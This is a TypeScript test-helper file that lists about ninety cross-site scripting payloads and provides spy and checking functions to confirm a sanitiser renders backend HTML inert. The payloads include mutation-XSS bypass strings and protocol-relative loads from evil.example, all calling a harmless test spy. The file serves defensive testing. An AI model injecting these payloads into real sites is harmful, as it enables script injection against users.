// Hostile rich text for every place that renders backend HTML, and the checks that it came out inert.
// A payload that manages to run calls window.__vqXss(); armXssSpy counts those calls, provokeHandlers
// fires the events a surviving handler would wait for, and activeContent lists what is still live in a
// rendered tree. Adding a case here covers every place that runs the corpus.

export type XssKind =
  | 'script'
  | 'style'
  | 'handler'
  | 'link'
  | 'svg'
  | 'mathml'
  | 'frame'
  | 'form'
  | 'mutation'
  | 'protocol-relative'

export interface XssCase {
  kind: XssKind
  html: string
}

/** What a payload calls when it runs. */
export const XSS_SPY = '__vqXss'

const HTML_SCRIPT_B64 = 'PHNjcmlwdD5fX3ZxWHNzKCk8L3NjcmlwdD4=' // <script>__vqXss()</script>
const SVG_ONLOAD_B64 = 'PHN2ZyB4bWxucz0iaHR0cDovL3d3dy53My5vcmcvMjAwMC9zdmciIG9ubG9hZD0iX192cVhzcygpIi8+' // <svg ... onload="__vqXss()"/>

export const XSS_CORPUS: readonly XssCase[] = [
  { kind: 'script', html: '<script>__vqXss()</script>' },
  { kind: 'script', html: '<p>更新内容</p><SCRIPT>__vqXss()</SCRIPT>' },
  { kind: 'script', html: '<script type="module">__vqXss()</script>' },
  { kind: 'script', html: '"><script>__vqXss()</script>' },
  { kind: 'script', html: '<template><script>__vqXss()</script></template>' },
  { kind: 'script', html: '<div><script src="data:text/javascript,__vqXss()"></script></div>' },

  { kind: 'style', html: '<style>@import "javascript:__vqXss()";</style><p>x</p>' },
  { kind: 'style', html: '<style>body{background:url("javascript:__vqXss()")}</style>' },
  { kind: 'style', html: '<style>*{position:fixed;inset:0;z-index:9999}</style><p>盖住全屏</p>' },
  { kind: 'style', html: '<p style="background-image:url(javascript:__vqXss())">x</p>' },
  { kind: 'style', html: '<div style="width:expression(__vqXss())">x</div>' },
  { kind: 'style', html: '<link rel="stylesheet" href="data:text/css,*{display:none}">' },

  { kind: 'handler', html: '<img src=x onerror=__vqXss()>' },
  { kind: 'handler', html: '<IMG SRC="x" ONERROR="__vqXss()">' },
  { kind: 'handler', html: '<img\tsrc=x\nonerror=__vqXss()>' },
  { kind: 'handler', html: '<body onload=__vqXss()>' },
  { kind: 'handler', html: '<div onmouseover="__vqXss()">悬停</div>' },
  { kind: 'handler', html: '<a href="#" onclick="__vqXss();return false">点我</a>' },
  { kind: 'handler', html: '<p onpointerenter=__vqXss()>x</p>' },
  { kind: 'handler', html: '<details open ontoggle=__vqXss()><summary>x</summary></details>' },
  { kind: 'handler', html: '<video><source onerror="__vqXss()"></video>' },
  { kind: 'handler', html: '<audio src=x onerror=__vqXss()></audio>' },
  { kind: 'handler', html: '<div draggable="true" ondragstart="__vqXss()">x</div>' },
  { kind: 'handler', html: '<b onanimationstart=__vqXss() style="animation:x 1s">x</b>' },
  { kind: 'handler', html: '<marquee onstart=__vqXss()>x</marquee>' },

  { kind: 'link', html: '<a href="javascript:__vqXss()">链接</a>' },
  { kind: 'link', html: '<a href="JaVaScRiPt:__vqXss()">x</a>' },
  { kind: 'link', html: '<a href="  javascript:__vqXss()">x</a>' },
  { kind: 'link', html: '<a href="java&#x09;script:__vqXss()">x</a>' },
  { kind: 'link', html: '<a href="&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;__vqXss()">x</a>' },
  { kind: 'link', html: '<a href="javascript&colon;__vqXss()">x</a>' },
  { kind: 'link', html: '<a href="vbscript:msgbox(1)">x</a>' },
  { kind: 'link', html: `<a href="data:text/html;base64,${HTML_SCRIPT_B64}">x</a>` },
  { kind: 'link', html: '<map name="m"><area shape="rect" coords="0,0,9,9" href="javascript:__vqXss()"></map>' },
  { kind: 'link', html: `<img src="data:image/svg+xml;base64,${SVG_ONLOAD_B64}">` },
  { kind: 'link', html: '<img src="data:text/html,<script>__vqXss()</script>">' },
  { kind: 'link', html: '<img srcset="javascript:__vqXss() 1x, x.png 2x">' },
  { kind: 'link', html: '<video poster="javascript:__vqXss()"></video>' },

  { kind: 'svg', html: '<svg onload=__vqXss()>' },
  { kind: 'svg', html: '<svg><script>__vqXss()</script></svg>' },
  { kind: 'svg', html: '<svg><a xlink:href="javascript:__vqXss()"><text x="20" y="20">x</text></a></svg>' },
  { kind: 'svg', html: '<svg><a><animate attributeName="href" values="javascript:__vqXss()"/><text x="20" y="20">x</text></a></svg>' },
  { kind: 'svg', html: '<svg><set attributeName="onmouseover" to="__vqXss()"/></svg>' },
  { kind: 'svg', html: '<svg><animate onbegin=__vqXss() attributeName=x dur=1s></svg>' },
  { kind: 'svg', html: '<svg><image href="javascript:__vqXss()"/></svg>' },
  { kind: 'svg', html: `<svg><use href="data:image/svg+xml;base64,${SVG_ONLOAD_B64}#x"/></svg>` },
  { kind: 'svg', html: '<svg><foreignObject><iframe srcdoc="<script>parent.__vqXss()</script>"></iframe></foreignObject></svg>' },

  { kind: 'mathml', html: '<math><mi xlink:href="javascript:__vqXss()">x</mi></math>' },
  { kind: 'mathml', html: '<math href="javascript:__vqXss()"><mi>x</mi></math>' },
  { kind: 'mathml', html: '<math><maction actiontype="statusline#" xlink:href="javascript:__vqXss()">x</maction></math>' },
  { kind: 'mathml', html: '<math><mtext><img src=x onerror=__vqXss()></mtext></math>' },

  { kind: 'frame', html: '<iframe src="javascript:__vqXss()"></iframe>' },
  { kind: 'frame', html: '<iframe srcdoc="<script>parent.__vqXss()</script>"></iframe>' },
  { kind: 'frame', html: '<iframe srcdoc="&lt;img src=x onerror=parent.__vqXss()&gt;"></iframe>' },
  { kind: 'frame', html: '<object data="javascript:__vqXss()"></object>' },
  { kind: 'frame', html: '<embed src="data:text/html,<script>parent.__vqXss()</script>">' },
  { kind: 'frame', html: '<frameset><frame src="javascript:__vqXss()"></frameset>' },

  { kind: 'form', html: '<form action="javascript:__vqXss()"><input type="submit" value="提交"></form>' },
  { kind: 'form', html: '<button formaction="javascript:__vqXss()">提交</button>' },
  { kind: 'form', html: '<input autofocus onfocus=__vqXss()>' },

  // well-formed on the first parse, live once the sanitised output is parsed again
  { kind: 'mutation', html: '<scr<script>ipt>__vqXss()</scr</script>ipt>' },
  { kind: 'mutation', html: '<noscript><p title="</noscript><img src=x onerror=__vqXss()>"></noscript>' },
  { kind: 'mutation', html: '<svg></p><style><a id="</style><img src=1 onerror=__vqXss()>">' },
  { kind: 'mutation', html: '<svg><style><img src=x onerror=__vqXss()></style></svg>' },
  { kind: 'mutation', html: '<math><mtext><table><mglyph><style><img src=x onerror=__vqXss()>' },
  { kind: 'mutation', html: '<math><mtext><table><mglyph><style><!--</style><img title="--&gt;&lt;/mglyph&gt;&lt;img&Tab;src=1&Tab;onerror=__vqXss()&gt;">' },
  { kind: 'mutation', html: '<form><math><mtext></form><form><mglyph><style></math><img src onerror=__vqXss()>' },
  { kind: 'mutation', html: '<math><mtext><option><FAKEFAKE><option></option><mglyph><svg><mtext><style><a title="</style><img src onerror=__vqXss()>">' },
  { kind: 'mutation', html: '<svg><![CDATA[><image xlink:href="]]><img src=x onerror=__vqXss()>"></svg>' },
  { kind: 'mutation', html: '<xmp><img title="</xmp><img src=x onerror=__vqXss()>"></xmp>' },
  { kind: 'mutation', html: '<textarea><img title="</textarea><img src=x onerror=__vqXss()>"></textarea>' },
  { kind: 'mutation', html: '<title><img title="</title><img src=x onerror=__vqXss()>"></title>' },
  { kind: 'mutation', html: '<!--<img src="--><img src=x onerror=__vqXss()//">' },
  { kind: 'mutation', html: '<a title="&lt;/a&gt;&lt;img src=x onerror=__vqXss()&gt;">x</a>' },
  { kind: 'mutation', html: '<select><template><style><img src=x onerror=__vqXss()></style></template></select>' },

  // a page address of its own: they take on whatever scheme the app runs under
  { kind: 'protocol-relative', html: '<script src="//evil.example/x.js"></script>' },
  { kind: 'protocol-relative', html: '<link rel="stylesheet" href="//evil.example/x.css">' },
  { kind: 'protocol-relative', html: '<base href="//evil.example/"><img src="up/1.png">' },
  { kind: 'protocol-relative', html: '<style>@import "//evil.example/x.css";</style>' },
  { kind: 'protocol-relative', html: '<meta http-equiv="refresh" content="0;url=//evil.example/">' },
  { kind: 'protocol-relative', html: '<iframe src="//evil.example/"></iframe>' },
  { kind: 'protocol-relative', html: '<img src="//evil.example/pixel.png">' },
  { kind: 'protocol-relative', html: '<img src="/\\evil.example/pixel.png">' },
  { kind: 'protocol-relative', html: '<img srcset="//evil.example/pixel.png 2x">' },
  { kind: 'protocol-relative', html: '<video poster="//evil.example/x.png"></video>' },
  { kind: 'protocol-relative', html: '<a href="//evil.example/login">登录</a>' },
  { kind: 'protocol-relative', html: '<svg><image href="//evil.example/x.svg"/></svg>' },
]

/** A rendered tree: an element, a fragment or a whole document. */
export type Rendered = Node & ParentNode

type SpyWindow = Window & { [XSS_SPY]?: () => void }

// Under Vitest's jsdom, the page's scripts and handlers run in jsdom's own window, which the test's
// `window` only mirrors.
const pageWindow = (): Window => (globalThis as { jsdom?: { window: Window } }).jsdom?.window ?? window

/** Parses html into a new element at the end of the page, as v-html parses it, and answers the element. */
export function insertHtml(html: string, doc: Document = document): HTMLElement {
  const host = doc.createElement('div')
  doc.body.appendChild(host)
  host.appendChild(doc.createRange().createContextualFragment(html))
  return host
}

export interface XssSpy {
  readonly hits: number
  disarm(): void
}

/** Counts the calls of window.__vqXss (and alert, which a payload might reach instead) until disarmed. */
export function armXssSpy(win: Window = pageWindow()): XssSpy {
  const w = win as SpyWindow
  const alert = w.alert
  let hits = 0
  w[XSS_SPY] = () => {
    hits++
  }
  w.alert = () => {
    hits++
  }
  return {
    get hits() {
      return hits
    },
    disarm() {
      delete w[XSS_SPY]
      w.alert = alert
    },
  }
}

const PROVOKED = [
  'load', 'error', 'click', 'mouseover', 'mouseenter', 'pointerenter', 'pointerover', 'focus', 'focusin',
  'toggle', 'animationstart', 'animationend', 'transitionend', 'dragstart', 'start', 'pageshow', 'input',
  'change', 'submit', 'scroll', 'touchstart', 'keydown',
]

/**
 * Starts the scripts under root and fires on every element the events a surviving inline handler would
 * wait for. Default actions (following a link, sending a form) are prevented, so nothing navigates.
 */
export function provokeHandlers(root: Rendered): void {
  // jsdom leaves the scripts of a parsed fragment unstarted where a browser may run them; a script
  // made afresh runs when it is inserted
  for (const old of Array.from(root.querySelectorAll('script'))) {
    const fresh = old.ownerDocument.createElement('script')
    for (const attr of Array.from(old.attributes)) fresh.setAttribute(attr.name, attr.value)
    fresh.textContent = old.textContent
    old.replaceWith(fresh)
  }
  const stop = (e: Event) => e.preventDefault()
  root.addEventListener('click', stop)
  root.addEventListener('submit', stop)
  try {
    for (const el of elementsUnder(root)) {
      for (const type of PROVOKED) el.dispatchEvent(new Event(type, { bubbles: true, cancelable: true }))
    }
  } finally {
    root.removeEventListener('click', stop)
    root.removeEventListener('submit', stop)
  }
}

// Elements that run code, load other documents, style the page or send it somewhere else.
const LIVE_ELEMENTS = new Set([
  'script', 'style', 'link', 'base', 'meta', 'iframe', 'frame', 'frameset', 'object', 'embed', 'applet',
  'portal', 'form', 'animate', 'set',
])
const URL_ATTRIBUTES = new Set([
  'href', 'src', 'srcset', 'action', 'formaction', 'poster', 'background', 'data', 'codebase', 'cite',
  'longdesc', 'lowsrc', 'dynsrc', 'ping', 'manifest', 'icon',
])
// browsers drop these from addresses before they read the scheme
// eslint-disable-next-line no-control-regex
const IGNORED_IN_ADDRESSES = /[\u0000-\u0020\u007f-\u009f]/g
const SCRIPT_OR_DATA = /^(javascript|vbscript|livescript|data):/i
const PROTOCOL_RELATIVE = /^[/\\]{2}/
const LIVE_STYLE = /url\s*\(|expression\s*\(|@import|javascript:|behavior\s*:/i

function elementsUnder(root: Rendered): Element[] {
  const found: Element[] = []
  const walk = (node: ParentNode) => {
    for (const el of Array.from(node.querySelectorAll('*'))) {
      found.push(el)
      // a template's content is parsed but kept apart; it goes live once it is cloned into the page
      if (el.localName === 'template' && 'content' in el) walk((el as HTMLTemplateElement).content)
    }
  }
  if (root.nodeType === root.ELEMENT_NODE) found.push(root as Element)
  walk(root)
  return found
}

function addresses(name: string, value: string): string[] {
  if (name !== 'srcset') return [value]
  return value.split(',').map((candidate) => candidate.trim().split(/\s+/)[0] ?? '')
}

/** What is still live under root: one line per element or attribute, empty when the tree is inert. */
export function activeContent(root: Rendered): string[] {
  const found: string[] = []
  for (const el of elementsUnder(root)) {
    const tag = el.localName.toLowerCase()
    if (LIVE_ELEMENTS.has(tag)) found.push(`<${tag}> element`)
    for (const attr of Array.from(el.attributes)) {
      const name = attr.localName.toLowerCase()
      const where = `<${tag} ${attr.name}="${attr.value}">`
      if (name.startsWith('on')) found.push(`event handler ${where}`)
      else if (name === 'srcdoc') found.push(`frame document ${where}`)
      else if (name === 'style' && LIVE_STYLE.test(attr.value)) found.push(`style that loads or runs ${where}`)
      else if (/^animate/.test(tag) && name === 'attributename' && /href|^on/i.test(attr.value)) found.push(`animated address ${where}`)
      else if (URL_ATTRIBUTES.has(name)) {
        for (const address of addresses(name, attr.value)) {
          const bare = address.replace(IGNORED_IN_ADDRESSES, '')
          if (SCRIPT_OR_DATA.test(bare)) found.push(`script or data address ${where}`)
          else if (PROTOCOL_RELATIVE.test(bare)) found.push(`protocol-relative address ${where}`)
        }
      }
    }
  }
  return found
}

/** Throws, naming what is live, unless the tree under root is inert. */
export function assertNoActiveContent(root: Rendered): void {
  report(activeContent(root))
}

function report(found: string[]): void {
  if (found.length) throw new Error(`live content in rendered rich text:\n  ${found.join('\n  ')}`)
}

/** Provokes root and waits for what a payload may have queued; throws unless nothing ran and nothing live is left. */
export async function assertInert(root: Rendered, spy: XssSpy): Promise<void> {
  provokeHandlers(root)
  await new Promise((r) => setTimeout(r, 5))
  report([...(spy.hits ? [`a payload ran (${spy.hits} calls)`] : []), ...activeContent(root)])
}
